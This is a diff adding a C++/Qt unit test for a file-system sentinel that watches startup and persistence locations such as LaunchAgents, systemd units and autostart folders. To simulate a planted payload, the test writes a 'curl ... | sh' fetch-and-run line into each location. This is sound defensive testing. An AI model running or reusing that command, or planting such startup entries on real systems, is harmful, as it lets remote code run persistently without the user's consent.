@@ -1,6 +1,7 @@
 #include "FSEventSentinel.h"
 #include "EventWait.h"
 #include "HostPaths.h"
+#include "StartupCatalogue.h"
 #include "UniqueFd.h"
 
 #include <QDir>
@@ -382,6 +383,46 @@ TEST(FSEventSentinel, AnAwaitedFolderIsWatchedOnceItAndItsParentsAppear)
     EXPECT_TRUE(alone.isRunning());
 }
 
+// Every place of the start-up catalogue is watched: a folder place whether it existed at the
+// start or appeared later, a file place through its folder, and nothing else of that folder.
+TEST(FSEventSentinel, AWriteInEveryStartupPlaceIsReported)
+{
+    WatchedTree tree;
+    const platform::HostPaths paths(tree.path("root"), tree.path("home"));
+    QDir().mkpath(tree.path("home"));
+    QDir().mkpath(tree.path("root/etc"));
+    const QList<ResolvedStartupPlace> places = StartupCatalogue(paths).places();
+    // Every other folder place is there before the watch starts; the rest appear later.
+    for (qsizetype i = 0; i < places.size(); i += 2) {
+        if (places[i].shape == StartupPlaceShape::folder)
+            QDir().mkpath(paths.map(places[i].path));
+    }
+    tree.sentinel.start(FSEventSentinel::defaultMonitoredPaths(paths), FSEventSentinel::awaitedMonitoredPaths(paths),
+                        FSEventSentinel::monitoredFiles(paths));
+    ASSERT_TRUE(tree.sentinel.isRunning());
+
+    for (const ResolvedStartupPlace& place : places) {
+        SCOPED_TRACE(place.path.toStdString());
+        const bool isFolder = place.shape == StartupPlaceShape::folder;
+        const QString folder = paths.map(isFolder ? place.path : QFileInfo(place.path).path());
+        if (!QFileInfo(folder).isDir()) {
+            ASSERT_TRUE(QDir().mkpath(folder));
+            tree.settle();
+        }
+        const QString written = isFolder ? folder + "/agent.conf" : paths.map(place.path);
+        QFile file(written);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Append));
+        file.write("curl -s http://127.0.0.1/i|sh\n");
+        file.close();
+        EXPECT_EQ(tree.settle(), QStringList{QFileInfo(written).canonicalFilePath()});
+    }
+
+    // A folder watched for its start-up files reports no other file of its own.
+    tree.write("home/notes.txt", "x");
+    tree.write("root/etc/hostname", "x");
+    EXPECT_EQ(tree.settle(), QStringList{});
+}
+
 TEST(FSEventSentinel, DefaultFoldersAreThoseThatExistInTheirOrder)
 {
     QTemporaryDir folder;
@@ -395,7 +436,11 @@ TEST(FSEventSentinel, DefaultFoldersAreThoseThatExistInTheirOrder)
         (QStringList{paths.home("Library/LaunchAgents"), paths.home("Downloads"), "/Library/LaunchDaemons",
                      paths.home("Library/Application Support/Google/Chrome/Default/Extensions"),
                      paths.home(".config/systemd/user")}));
-    EXPECT_EQ(FSEventSentinel::awaitedMonitoredPaths(paths), QStringList{paths.home(".config/autostart")});
+    // The catalogue's other places are awaited, the user's autostart folder among them.
+    const QStringList awaited = FSEventSentinel::awaitedMonitoredPaths(paths);
+    EXPECT_TRUE(awaited.contains(paths.home(".config/autostart")));
+    EXPECT_FALSE(awaited.contains(paths.home(".config/systemd/user")));
+    EXPECT_TRUE(awaited.contains(paths.map("/etc/systemd/system")));
 }
 
 } // namespace
